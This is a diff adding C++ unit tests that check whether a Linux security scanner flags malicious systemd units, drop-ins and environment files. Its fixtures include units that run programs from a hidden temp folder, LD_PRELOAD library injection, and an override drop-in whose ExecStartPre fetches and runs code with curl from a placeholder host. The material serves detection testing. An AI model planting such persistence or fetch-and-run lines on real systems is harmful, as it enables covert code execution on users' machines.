@@ -1653,6 +1653,110 @@ TEST(SecurityScannerLinux, EveryLineASessionJobRunsIsJudged) {
     }
 }
 
+// A unit is judged as its manager reads it: its own file and its drop-ins
+// (the user's beside a unit the system ships too), every Exec line with or
+// without an ExecStart, the lines past one it can't split, and the settings
+// of its environment files as the manager reads them (a value continued on
+// the next line, files a pattern names). Beside them, the same forms naming
+// only the system's programs, and a drop-in hidden by a link to /dev/null
+// of its name in a folder read first, stay clean.
+TEST(SecurityScannerLinux, AUnitIsJudgedWholeDropInsAndAll) {
+    Linux linux;
+    linux.options.launchRoots.push_back(linux.temp / "usr/lib/systemd/user");
+    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
+    const URL upd = linux.program(".x/upd");
+    const std::string x = upd.parent_path().native();
+    linux.temp.write(".x/e.so", "");
+    linux.temp.write(".x/continued.env", "# the loader's\nLD_PRELOAD=" + x + "/\\\ne.so\n");
+    linux.temp.write(".x/envs/10-lib.env", "LD_PRELOAD=\"" + x + "/e.so\"\n");
+    const std::string u = test::unitArgument(upd.native());
+    const std::string service = "[Service]\n";
+    const std::string oneshot = service + "Type=oneshot\nRemainAfterExit=yes\n";
+    struct Case {
+        std::string name;
+        std::string unit; // below the test's root
+        std::string text;
+        std::vector<std::pair<std::string, std::string>> beside; // more files below the root
+        bool flagged;
+        bool library = false;
+    };
+    const std::string user = "home/.config/systemd/user/";
+    const std::vector<Case> cases{
+        {"a drop-in", user + "base.service", service + "ExecStart=/usr/bin/true\n",
+         {{user + "base.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, true},
+        {"the user's drop-in of a unit the system ships", "usr/lib/systemd/user/dunst.service",
+         "[Unit]\nDescription=Notifications\n" + service + "Type=dbus\nBusName=org.freedesktop.Notifications\n"
+         "ExecStart=/usr/bin/true\n",
+         {{user + "dunst.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, true},
+        {"a oneshot with only ExecStartPre", user + "pre.service",
+         oneshot + "ExecStartPre=" + u + "\nExecStop=/usr/bin/true\n", {}, true},
+        {"a oneshot with only ExecStop", user + "stop.service", oneshot + "ExecStop=" + u + "\n", {}, true},
+        {"a first ExecStart that can't be split", user + "unclosed.service",
+         oneshot + "ExecStart=/usr/bin/true \"unclosed\nExecStart=" + u + "\n", {}, true},
+        {"an environment file's setting continued on the next line", user + "continued.service",
+         service + "EnvironmentFile=" + x + "/continued.env\nExecStart=/usr/bin/true\n", {}, true, true},
+        {"environment files a pattern names", user + "pattern.service",
+         service + "EnvironmentFile=-" + x + "/envs/*.env\nExecStart=/usr/bin/true\n", {}, true, true},
+        {"a drop-in of the system's programs", user + "calm.service", service + "ExecStart=/usr/bin/true\n",
+         {{user + "calm.service.d/x.conf",
+           service + "ExecStartPre=/usr/bin/true\nEnvironment=LANG=C\nEnvironmentFile=-/etc/orvo-clean-none/*.env\n"}},
+         false},
+        {"a oneshot of the system's programs", user + "calm-oneshot.service",
+         oneshot + "ExecStartPre=/usr/bin/true\nExecStop=/usr/bin/true\n", {}, false},
+        {"a drop-in hidden by one of its name read first", "usr/lib/systemd/user/masked.service",
+         service + "ExecStart=/usr/bin/true\n",
+         {{"usr/lib/systemd/user/masked.service.d/x.conf", service + "ExecStartPre=" + u + "\n"}}, false},
+    };
+    std::vector<URL> jobs;
+    for (const auto& c : cases) {
+        jobs.push_back(linux.temp.write(c.unit, c.text));
+        for (const auto& [file, text] : c.beside) linux.temp.write(file, text);
+    }
+    fs::create_directories(linux.temp / user / "masked.service.d");
+    fs::create_symlink("/dev/null", linux.temp / user / "masked.service.d/x.conf");
+    const auto result = linux.scan();
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        SCOPED_TRACE(cases[i].name);
+        const ScanItem* item = itemAt(result, jobs[i]);
+        if (!cases[i].flagged) {
+            EXPECT_TRUE(!item) << item->tags.at("checks");
+            EXPECT_EQ(SecurityScanner::watchFindings(jobs[i], linux.options), std::nullopt);
+            continue;
+        }
+        ASSERT_TRUE(item);
+        EXPECT_EQ(item->badge, "high") << item->tags.at("checks");
+        EXPECT_NE(item->tags.at("checks").find(cases[i].library ? S::checkTemporaryLibrary : S::checkTemporaryProgram),
+                  std::string::npos)
+            << item->tags.at("checks");
+        EXPECT_NE(item->reason.find(x), std::string::npos) << item->reason;
+        // The watch of new items reads it the same way.
+        const auto watched = SecurityScanner::watchFindings(jobs[i], linux.options);
+        ASSERT_TRUE(watched);
+        EXPECT_EQ(watched->second, "high");
+    }
+}
+
+// The package manager vouches for a stock unit only with every drop-in its
+// manager reads with it: an administrator's drop-in whose line doesn't tell
+// is a finding, one the package shipped beside the unit isn't.
+TEST(SecurityScannerLinux, AStockUnitIsVouchedForOnlyWithEveryDropInItHas) {
+    Linux linux;
+    linux.options.unitFolders = LinuxStartupPlaces::under(linux.temp.path(), linux.temp / "home/.config").units;
+    const std::string fetched = "[Service]\nExecStartPre=/bin/sh -c " +
+                                test::unitArgument("$(curl -s https://example.invalid/x)") + "\n";
+    const URL changed = linux.temp.write("etc/systemd/system/changed.service", "[Service]\nExecStart=/usr/bin/true\n");
+    const URL override = linux.temp.write("etc/systemd/system/changed.service.d/override.conf", fetched);
+    const URL shipped = linux.temp.write("etc/systemd/system/shipped.service", "[Service]\nExecStart=/usr/bin/true\n");
+    linux.temp.write("usr/lib/systemd/system/shipped.service.d/debian.conf", fetched);
+    linux.options.check = [&](const URL& url, bool) {
+        return url == override ? SignatureStatus::unsigned_() : SignatureStatus::apple();
+    };
+    const auto result = linux.scan();
+    ASSERT_TRUE(itemAt(result, changed));
+    EXPECT_EQ(itemAt(result, changed)->category, S::checkUntoldCommand);
+    EXPECT_EQ(itemAt(result, shipped), nullptr);
+}
+
 namespace {
 
 // A user whose home lies outside the temporary folders, which are one folder
